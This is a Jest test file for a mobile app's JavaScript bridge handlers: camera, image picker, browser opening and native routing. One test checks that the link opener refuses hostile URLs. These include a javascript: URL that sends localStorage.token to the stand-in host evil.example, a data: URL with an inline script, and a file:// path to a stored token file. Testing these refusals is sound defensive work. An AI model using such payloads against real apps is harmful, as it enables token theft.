import * as Linking from 'expo-linking';

import { CoreUtilities } from '@/common/CoreUtilities';
import { captureLog } from '@/core/testing/logLines';
import type { MediaFile } from '@/platform/media/MediaFile';
import { JavascriptBridgeService } from '@/plugins/bridge/JavascriptBridgeService';

import { JsHandler } from '../communication_handlers/JsHandler';
import { CameraHandler } from '../media_handlers/CameraHandler';
import { ImageMediaHandler } from '../media_handlers/ImageMediaHandler';
import { NativeRouteProcessor } from '../route_handlers/NativeRouteProcessor';

/**
 * Used both for the opened page's address and for the origin reported with each message, so the
 * two agree. The list of trusted origins is empty in setUp and adds nothing.
 */
const ORIGIN = 'https://h5.partner.cn';

/**
 * Only the path varies between files, because the path is what the handlers reply with.
 */
function photo(path: string): MediaFile {
  return { path, name: 'a.jpg', mimeType: 'image/jpeg', kind: 'image' };
}

/** A bridge with the handlers; `send` posts a message and answers the reply values the page got. */
function setUp() {
  // One list per bridge, which send returns by reference, so the replies to several messages on
  // the same bridge add up.
  const replies: unknown[] = [];
  const bridge = new JavascriptBridgeService({
    scriptRunner: (script) => {
      // The reply script calls _handleMessageFromNative by name. Making that name the parameter of
      // the new function hands the script this callback, with no page and no global needed.
      new Function('_handleMessageFromNative', script)((text: string) => {
        const msg = JSON.parse(text) as { responseData: string; responseId: string };
        // The reply value is JSON text inside the JSON message and has to be parsed a second time.
        replies.push({ id: msg.responseId, value: JSON.parse(msg.responseData) });
      });
    },
    openedUrl: () => `${ORIGIN}/index.html`,
    trustedOrigins: () => [],
  });
  JsHandler.webViewAddJavaScriptHandler(bridge);
  const send = async (handlerName: string, data?: unknown) => {
    // Without data the key is left out of the message altogether, and the camera handler then
    // passes null on.
    const message =
      data === undefined ? { handlerName, callbackId: 'cb' } : { handlerName, data, callbackId: 'cb' };
    bridge.onMessageReceived({ message: JSON.stringify(message), origin: ORIGIN });
    // Posting the message gives nothing to wait for. A zero timer runs after the pending promise
    // callbacks, so a handler whose mocks resolve at once has replied by then.
    await new Promise((resolve) => setTimeout(resolve, 0));
    return replies;
  };
  return { send };
}

beforeEach(() => {
  jest.spyOn(CoreUtilities, 'makeLaunchUrl').mockResolvedValue();
  jest.spyOn(NativeRouteProcessor, 'jumpRoute').mockImplementation(() => {});
});
afterEach(() => jest.restoreAllMocks());

it('registers the four handlers in order', () => {
  const names: string[] = [];
  // Registration needs registerHandler alone, so a bare object that records the names in call
  // order is enough.
  const bridge = {
    registerHandler: (name: string) => names.push(name),
  } as unknown as JavascriptBridgeService;
  JsHandler.webViewAddJavaScriptHandler(bridge);
  expect(names).toEqual([
    'flutterOpenCamera',
    'flutterImagePicker',
    'flutterOpenBrowser',
    'flutterNativeRoute',
  ]);
});

describe('flutterOpenCamera', () => {
  // A reply needs a non-empty text or a file with a non-empty path. In the other cases the page
  // gets no message at all, not an empty one.
  it.each<[string, MediaFile | string | null, unknown[]]>([
    ['Base64 text', 'QUJD', [{ id: 'cb', value: 'QUJD' }]],
    ['a file', photo('file:///tmp/Tamvelo_1.jpg'), [{ id: 'cb', value: 'file:///tmp/Tamvelo_1.jpg' }]],
    ['empty text', '', []],
    ['a file without path', photo(''), []],
    ['nothing', null, []],
  ])('answers %s with %j', async (_label, result, replies) => {
    jest.spyOn(CameraHandler, 'openCamera').mockResolvedValue(result);
    const { send } = setUp();
    await expect(send('flutterOpenCamera', { quality: 80, isCrop: true })).resolves.toEqual(replies);
    expect(CameraHandler.openCamera).toHaveBeenCalledWith({ quality: 80, isCrop: true });
  });

  it('opens the camera with defaults for null data, not at all for data of another shape', async () => {
    const open = jest.spyOn(CameraHandler, 'openCamera').mockResolvedValue(null);
    const { send } = setUp();
    await send('flutterOpenCamera');
    expect(open).toHaveBeenLastCalledWith(null);
    // Neither a list nor a text counts as an options object, so the count stays at the one call
    // made for the missing data.
    await send('flutterOpenCamera', [1, 2]);
    await send('flutterOpenCamera', 'text');
    expect(open).toHaveBeenCalledTimes(1);
  });
});

describe('flutterImagePicker', () => {
  // The path of the first file is the reply. A Base64 text in the list gives no reply here, unlike
  // with the camera.
  it.each<[string, (MediaFile | string)[], unknown[]]>([
    ['one file', [photo('blob:x/1')], [{ id: 'cb', value: 'blob:x/1' }]],
    [
      'several files: only the first',
      [photo('blob:x/1'), photo('blob:x/2')],
      [{ id: 'cb', value: 'blob:x/1' }],
    ],
    ['nothing picked', [], []],
    ['Base64 texts', ['QUJD'], []],
  ])('answers %s with %j', async (_label, files, replies) => {
    jest.spyOn(ImageMediaHandler, 'openPhotos').mockResolvedValue(files);
    const { send } = setUp();
    await expect(send('flutterImagePicker', { maximumImagesCount: 2 })).resolves.toEqual(replies);
  });

  it('ignores data that is not an object', async () => {
    const open = jest.spyOn(ImageMediaHandler, 'openPhotos').mockResolvedValue([]);
    const { send } = setUp();
    // Missing data opens nothing here, whereas the camera handler takes it as a request with
    // defaults.
    await send('flutterImagePicker');
    await send('flutterImagePicker', 'x');
    expect(open).not.toHaveBeenCalled();
  });
});

describe('flutterOpenBrowser', () => {
  it('opens the address outside the client and never replies', async () => {
    const { send } = setUp();
    await expect(send('flutterOpenBrowser', { url: 'https://www.partner.cn/' })).resolves.toEqual([]);
    expect(CoreUtilities.makeLaunchUrl).toHaveBeenCalledWith('https://www.partner.cn/');
  });

  it('hands an empty address on (which shows its toast) and ignores data that is not an object', async () => {
    const { send } = setUp();
    // An object without a url is read as an empty text and still handed on. The bare text sent
    // after it is not an object, so the count stays at one.
    await send('flutterOpenBrowser', {});
    expect(CoreUtilities.makeLaunchUrl).toHaveBeenCalledWith('');
    await send('flutterOpenBrowser', 'https://www.partner.cn/');
    expect(CoreUtilities.makeLaunchUrl).toHaveBeenCalledTimes(1);
  });
});

describe('a page asking the system to open a script address', () => {
  it.each([
    'javascript:fetch("//evil.example/?"+localStorage.token)',
    'data:text/html,<script>alert(1)</script>',
    'file:///data/data/app/shared_prefs/token.xml',
  ])('gets %s refused by the link opener, with no reply', async (url) => {
    // Brings back the real function that beforeEach replaced, so that its own refusal is tested.
    // Only the system call beneath it is stubbed.
    jest.mocked(CoreUtilities.makeLaunchUrl).mockRestore();
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    const log = captureLog();
    const { send } = setUp();
    const replies = await send('flutterOpenBrowser', { url });
    // Restored before the assertions, so a failing one cannot leave the log captured.
    log.restore();
    expect(replies).toEqual([]);
    expect(openURL).not.toHaveBeenCalled();
    expect(log.lines.filter((line) => line.startsWith('link refused'))).toHaveLength(1);
  });
});

describe('flutterNativeRoute', () => {
  // A missing route reaches jumpRoute as an empty text, and the page still gets "success". The
  // reply tells that the message was handled, not that a page opened.
  it.each([
    [{ route: '/helpPage' }, '/helpPage'],
    [{ route: '' }, ''],
    [{}, ''],
  ])('starts the navigation for %j and replies "success"', async (data, route) => {
    const { send } = setUp();
    await expect(send('flutterNativeRoute', data)).resolves.toEqual([{ id: 'cb', value: 'success' }]);
    expect(NativeRouteProcessor.jumpRoute).toHaveBeenCalledWith(route);
  });
});
